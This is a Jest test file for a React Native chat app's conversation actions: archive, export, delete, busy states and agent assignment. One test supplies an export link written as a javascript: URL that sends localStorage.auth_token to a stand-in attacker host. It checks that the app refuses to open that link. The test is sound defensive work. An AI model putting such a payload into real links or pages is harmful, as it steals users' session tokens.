import { fireEvent, screen, waitFor, within } from '@testing-library/react-native';
import { StyleSheet } from 'react-native';

import { Chat } from '@/models/chat';
import { useEffect } from 'react';

import { Message } from '@/models/message';
import { useKeepConversation, useKeptConversation } from '@/queries/conversation';
import { FakeLiveConnection } from '@/testing/fake-live-connection';
import { MemoryQueryStore } from '@/testing/memory-query-store';
import {
  FakeTransport,
  renderInLayer,
  signedInRegistry,
  type SentRequest,
} from '@/testing/screen-test-harness';

import { ARCHIVE_QUESTION, ChatActions } from './chat-actions';
import { EXPORT_FAILED } from './use-conversation-actions';

// Fonts count as loaded from the start, so icons render at once and cause no state update after a
// test has moved on. The rest of expo-font stays real.
jest.mock('expo-font', () => ({
  ...jest.requireActual('expo-font'),
  isLoaded: () => true,
  loadAsync: async () => undefined,
}));

// The system's side of the launcher: what reached it, behind the app's own checks.
const mockOpened: string[] = [];
jest.mock('@/platform/url-launcher', () => {
  const { twoDoorLauncher } = jest.requireActual<
    typeof import('@/platform/url-launcher/two-doors')
  >('@/platform/url-launcher/two-doors');
  return {
    urlLauncher: twoDoorLauncher(async (url) => {
      mockOpened.push(url);
      return true;
    }),
  };
});
beforeEach(() => {
  mockOpened.length = 0;
});

type Reply = { status: number; body: unknown };

const yes: Reply = { status: 200, body: { success: true } };
/**
 * One agent per rule: a1 is active, a2 is inactive, a3 has "_id" in place of uid and a boolean
 * is_active, and a4 has no name.
 */
const agents = [
  { uid: 'a1', name: 'Ann', email: 'ann@x.test', is_active: 1, extra: { team: 'north' } },
  { uid: 'a2', name: 'Bob', email: 'bob@x.test', is_active: 0 },
  { _id: 'a3', name: 'Cem', email: 'cem@x.test', is_active: true },
  { uid: 'a4', email: 'anon@x.test', is_active: 1 },
];

/**
 * Assigned by showActions, so a test that skips that helper would uninstall the previous test's
 * transport or fail on undefined.
 */
let transport: FakeTransport;
afterEach(() => transport.uninstall());

/** The open chat's part in it: the messages it shows are kept, as the chat screen keeps them. */
function KeptHistory({ chatId }: { chatId: string }) {
  useKeptConversation('u1', chatId);
  const keep = useKeepConversation('u1', chatId);
  useEffect(() => {
    // Once the layer runs, as a history that loaded would come.
    const loaded = setTimeout(() =>
      keep([
        new Message({
          id: `${chatId}-m`,
          chatId,
          text: 'Hello',
          type: 'text',
          fromMe: false,
          timestamp: new Date('2026-12-30T10:00:00Z'),
          status: 'read',
          route: 'INCOMING',
        }),
      ]),
    );
    return () => clearTimeout(loaded);
  }, [chatId, keep]);
  return null;
}

async function showActions(
  answer: (request: SentRequest) => Reply | Promise<Reply>,
  agentId?: string,
  queryStore = new MemoryQueryStore(),
) {
  transport = new FakeTransport(answer);
  transport.install();
  const registry = await signedInRegistry({ name: 'Owner' });
  const chat = Chat.fromJson({ _id: 'row-1', chatId: '4915550001', agentId: agentId ?? null });
  const onClosed = jest.fn();
  renderInLayer(
    <>
      <KeptHistory chatId="4915550001" />
      <KeptHistory chatId="4915550002" />
      <ChatActions
        chat={chat}
        api={registry.apiService}
        live={new FakeLiveConnection()}
        onClosed={onClosed}
      />
    </>,
    registry,
    { queryStore },
  );
  return onClosed;
}

/** The conversations whose messages the device keeps. */
const keptOnDevice = (store: MemoryQueryStore) =>
  [...store.entries.keys()].flatMap((key) => /"conversation","([^"]+)"/.exec(key)?.[1] ?? []);

/**
 * Bodies of the requests to one URL, in the order sent; requests to other URLs are left out, so
 * loading the agents does not disturb a check on the assignment.
 */
const sentTo = (url: string) => transport.sent.filter((r) => r.url === url).map((r) => r.body);

async function fromMenu(entry: string) {
  fireEvent.press(screen.getByTestId('chat-menu'));
  fireEvent.press(await screen.findByTestId(`chat-menu-${entry}`));
}

describe('archive, export and delete', () => {
  test('archive asks first; a refusal stays open with the reason; a second try archives and closes', async () => {
    let tries = 0;
    const onClosed = await showActions(() =>
      ++tries === 1 ? { status: 404, body: { success: false, msg: 'Chat not found' } } : yes,
    );
    await fromMenu('archive');
    expect(await screen.findByText(ARCHIVE_QUESTION)).toBeTruthy();
    fireEvent.press(screen.getByTestId('archive-conversation-dialog-cancel'));
    expect(sentTo('/inbox/archive_chat')).toEqual([]);
    await fromMenu('archive');
    fireEvent.press(screen.getByTestId('archive-conversation-dialog-confirm'));
    expect(
      await screen.findByText('Could not archive the conversation: Chat not found'),
    ).toBeTruthy();
    expect(onClosed).not.toHaveBeenCalled();
    await fromMenu('archive');
    fireEvent.press(screen.getByTestId('archive-conversation-dialog-confirm'));
    expect(await screen.findByText('Conversation archived')).toBeTruthy();
    expect(onClosed).toHaveBeenCalledTimes(1);
    expect(sentTo('/inbox/archive_chat')).toEqual([
      { chatId: '4915550001' },
      { chatId: '4915550001' },
    ]);
  });

  test('export shows the link, which opens from the message; an export that fails says so', async () => {
    let tries = 0;
    const onClosed = await showActions(() =>
      ++tries === 1
        ? { status: 200, body: { success: true, exportUrl: 'http://x.test/exports/c.csv' } }
        : { status: 500, body: {} },
    );
    await fromMenu('export');
    expect(
      await screen.findByText('Conversation exported to: http://x.test/exports/c.csv'),
    ).toBeTruthy();
    fireEvent.press(screen.getByTestId('snackbar-action'));
    await waitFor(() => expect(mockOpened).toEqual(['http://x.test/exports/c.csv']));
    await fromMenu('export');
    expect(
      await screen.findByText('Could not export the conversation. Please try again.'),
    ).toBeTruthy();
    expect(onClosed).not.toHaveBeenCalled();
  });

  test('an export link that is not a web link is not opened, and the user is told why', async () => {
    const link = 'javascript:fetch("//evil.test/?"+localStorage.auth_token)';
    await showActions(() => ({ status: 200, body: { success: true, exportUrl: link } }));
    await fromMenu('export');
    await screen.findByText(`Conversation exported to: ${link}`);
    fireEvent.press(screen.getByTestId('snackbar-action'));
    expect(
      await screen.findByText("This link can't be opened: only web links are allowed"),
    ).toBeTruthy();
    expect(mockOpened).toEqual([]);
  });

  test('delete asks first: cancel sends nothing, confirm deletes and closes', async () => {
    const onClosed = await showActions(() => yes);
    await fromMenu('delete');
    expect(
      await screen.findByText('Are you sure you want to delete this conversation?'),
    ).toBeTruthy();
    fireEvent.press(screen.getByTestId('delete-conversation-dialog-cancel'));
    // Checked before the second round, so the single request expected further down can only come
    // from the confirm.
    expect(sentTo('/inbox/del_chat')).toEqual([]);

    await fromMenu('delete');
    fireEvent.press(screen.getByTestId('delete-conversation-dialog-confirm'));
    expect(await screen.findByText('Conversation deleted')).toBeTruthy();
    expect(sentTo('/inbox/del_chat')).toEqual([{ chatId: '4915550001' }]);
    expect(onClosed).toHaveBeenCalledTimes(1);
  });
});

describe('an action under way', () => {
  /** Serves everything at once but the one address, which waits until released. */
  function holding(url: string, reply: Reply) {
    let release: () => void = () => undefined;
    const held = new Promise<void>((done) => (release = done));
    const answer = async (request: SentRequest) => {
      if (request.url !== url) return yes;
      await held;
      return reply;
    };
    return { answer, release: () => release() };
  }

  test.each([
    ['an export', 'export', 'chat-menu', '/inbox/export_chat', 'Exporting the conversation…'],
    ['an agent list', 'agents', 'chat-assign', '/agent/get_my_agents', 'Loading agents…'],
  ])(
    '%s spins its control; a second tap says what it waits for',
    async (_c, kind, id, url, wait) => {
      const slow = holding(url, { status: 500, body: {} });
      await showActions(slow.answer);
      if (kind === 'export') await fromMenu('export');
      else fireEvent.press(screen.getByTestId(id));
      expect(await screen.findByTestId(`${id}-busy`)).toBeTruthy();
      fireEvent.press(screen.getByTestId('chat-assign'));
      fireEvent.press(screen.getByTestId('chat-menu'));
      expect(screen.getAllByText(`Please wait: ${wait}`).length).toBeGreaterThan(0);
      expect(screen.queryByTestId('chat-menu-card')).toBeNull();
      expect(transport.sent.filter((request) => request.url === url)).toHaveLength(1);
      slow.release();
      await waitFor(() => expect(screen.queryByTestId(`${id}-busy`)).toBeNull());
      expect(
        await screen.findByText(
          kind === 'export' ? EXPORT_FAILED.otherwise : 'Failed to load agents',
        ),
      ).toBeTruthy();
    },
  );

  test('a deletion waits busy in its dialog, then closes the chat', async () => {
    const slow = holding('/inbox/del_chat', yes);
    const onClosed = await showActions(slow.answer);
    await fromMenu('delete');
    fireEvent.press(screen.getByTestId('delete-conversation-dialog-confirm'));
    await waitFor(() =>
      expect(
        screen.getByTestId('delete-conversation-dialog-confirm').props.accessibilityState?.disabled,
      ).toBe(true),
    );
    expect(screen.getByText('Are you sure you want to delete this conversation?')).toBeTruthy();
    slow.release();
    expect(await screen.findByText('Conversation deleted')).toBeTruthy();
    expect(onClosed).toHaveBeenCalledTimes(1);
  });
});

test.each([
  ['an archive', 'archive', 'Conversation archived'],
  ['a deletion', 'delete', 'Conversation deleted'],
])("%s forgets the conversation's kept messages, and no other's", async (_case, entry, done) => {
  const queryStore = new MemoryQueryStore();
  await showActions(() => yes, undefined, queryStore);
  await waitFor(() =>
    expect(keptOnDevice(queryStore).sort()).toEqual(['4915550001', '4915550002']),
  );
  await fromMenu(entry);
  fireEvent.press(await screen.findByTestId(`${entry}-conversation-dialog-confirm`));
  expect(await screen.findByText(done)).toBeTruthy();
  await waitFor(() => expect(keptOnDevice(queryStore)).toEqual(['4915550002']));
});

describe('agent assignment', () => {
  // Any URL other than the agent list gets a plain success, which covers both assigning and
  // unassigning.
  const serveAgents = (request: SentRequest): Reply =>
    request.url === '/agent/get_my_agents'
      ? { status: 200, body: { success: true, data: agents } }
      : yes;

  const row = (uid: string) => screen.getByTestId(`agent-row-${uid}`);
  // A row without an accessibility state counts as enabled.
  const disabled = (uid: string) => row(uid).props.accessibilityState?.disabled === true;

  test('the current and inactive rows cannot be tapped; an agent known by "_id" can', async () => {
    await showActions(serveAgents, 'a1');
    fireEvent.press(screen.getByTestId('chat-assign'));
    await screen.findByTestId('agent-sheet');
    expect([disabled('a1'), disabled('a2'), disabled('a3'), disabled('a4')]).toEqual([
      true,
      true,
      false,
      false,
    ]);
    expect(within(row('a1')).getByTestId('agent-current-check')).toBeTruthy();
    expect(within(row('a2')).getByText('(Inactive)')).toBeTruthy();
    expect(within(row('a4')).getByText('Unknown')).toBeTruthy();
    expect(within(row('a4')).getByText('U')).toBeTruthy();
    const avatar = within(row('a1')).getByText('A').parent?.parent;
    expect(StyleSheet.flatten(avatar?.props.style).backgroundColor).toBe('#2E7D32');

    fireEvent.press(row('a3'));
    expect(await screen.findByText('Assigned to Cem')).toBeTruthy();
    expect(sentTo('/agent/update_agent_in_chat')).toEqual([
      { chatId: '4915550001', assignAgent: agents[2] },
    ]);
  });

  test('after an assignment the sheet shows the new agent and unassigning names it', async () => {
    await showActions(serveAgents, 'a1');
    fireEvent.press(screen.getByTestId('chat-assign'));
    fireEvent.press(await screen.findByTestId('agent-row-a4'));
    expect(await screen.findByText('Assigned to Unknown')).toBeTruthy();

    // No new chat prop is passed in between, so the check mark on a4 shows that the component
    // itself keeps track of the assignment.
    fireEvent.press(screen.getByTestId('chat-assign'));
    await screen.findByTestId('agent-sheet');
    expect(within(row('a4')).getByTestId('agent-current-check')).toBeTruthy();
    expect(disabled('a1')).toBe(false);
    fireEvent.press(screen.getByTestId('agent-unassign'));
    expect(await screen.findByText('Agent unassigned')).toBeTruthy();
    // The uid is that of a4, the agent just assigned, not of a1 from the chat as first loaded.
    // This endpoint takes "chat_id", unlike "chatId" in the assignment.
    expect(sentTo('/agent/del_assign_chat_by_owner')).toEqual([
      { uid: 'a4', chat_id: '4915550001' },
    ]);

    fireEvent.press(screen.getByTestId('chat-assign'));
    await screen.findByTestId('agent-sheet');
    expect(screen.queryByTestId('agent-unassign')).toBeNull();
  });

  // An empty list and a failed load both leave the sheet closed but must be told apart by their
  // messages.
  test.each([
    [{ status: 200, body: { success: true, data: [] } }, 'No agents available'],
    [{ status: 500, body: { success: false } }, 'Failed to load agents'],
  ])('an agent list of %j opens no sheet and says %p', async (reply, text) => {
    await showActions(() => reply);
    fireEvent.press(screen.getByTestId('chat-assign'));
    expect(await screen.findByText(text)).toBeTruthy();
    await waitFor(() => expect(screen.queryByTestId('agent-sheet')).toBeNull());
  });
});
